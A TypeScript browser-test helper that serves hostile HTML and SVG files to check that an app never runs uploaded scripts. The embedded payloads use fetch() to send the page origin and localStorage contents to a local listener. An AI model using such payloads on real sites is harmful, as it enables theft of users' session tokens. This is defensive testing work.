// Hostile files for browser tests: each reports to a listener, with the origin it ran in and what
// that origin's storage holds, the moment its script runs.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before } from 'node:test';

import type { AppSession } from './harness';

/** What the listener has heard, as request paths; a test empties it first. */
export const hits: string[] = [];
let listener: Server;
let listenerUrl = '';

before(async () => {
  listener = createServer((req, res) => {
    hits.push(decodeURIComponent(req.url ?? ''));
    res.end();
  });
  await new Promise<void>((ready) => listener.listen(0, '127.0.0.1', ready));
  listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
});

after(() => new Promise<void>((done) => listener.close(() => done())));

// No "&", "<" or double quote, so one text fits an HTML script, an SVG script and an SVG attribute.
const report = (name: string) =>
  `fetch('${listenerUrl}/hit/${name}?'+encodeURIComponent((function(){try{return location.origin+' '+JSON.stringify(localStorage)}catch(e){return location.origin}})()),{mode:'no-cors'})`;

export const hostilePage = (name: string) =>
  `<!doctype html><html><body><script>${report(name)}</script></body></html>`;

export const hostileSvg = (name: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="60" height="60" onload="${report(name)}">` +
  `<script>${report(name)}</script><rect width="60" height="60" fill="#c00"/></svg>`;

/** Serves `body` from the app's own origin through the stand-in's file switch; answers its link. */
export async function serve(app: AppSession, name: string, type: string, body: string): Promise<string> {
  const answer = (await app.control('file', { name, type, body })) as { url: string };
  return answer.url;
}

/** Every token the stand-in has issued; none may ever reach the listener. */
function issuedTokens(app: AppSession) {
  const state = app.server.mock.state();
  return [...state.accessTokens.keys(), ...state.refreshTokens.keys()];
}

export async function assertNothingRan(app: AppSession) {
  // A script that ran reports within moments; give it that time.
  await app.page.waitForTimeout(1000);
  assert.deepEqual(hits, []);
}

/** The same files opened straight in a tab of their own do run: the listener does hear them. */
export async function assertScriptsWouldReport(app: AppSession, urls: Record<string, string>) {
  const stranger = await app.context.browser()!.newContext();
  try {
    const tab = await stranger.newPage();
    for (const [name, url] of Object.entries(urls)) {
      await tab.goto(url);
      await tab.waitForTimeout(300);
      assert.ok(
        hits.some((hit) => hit.startsWith(`/hit/${name}?`)),
        `${name} reports when it runs`,
      );
    }
  } finally {
    await stranger.close();
  }
  for (const token of issuedTokens(app)) assert.ok(!hits.some((hit) => hit.includes(token)));
}
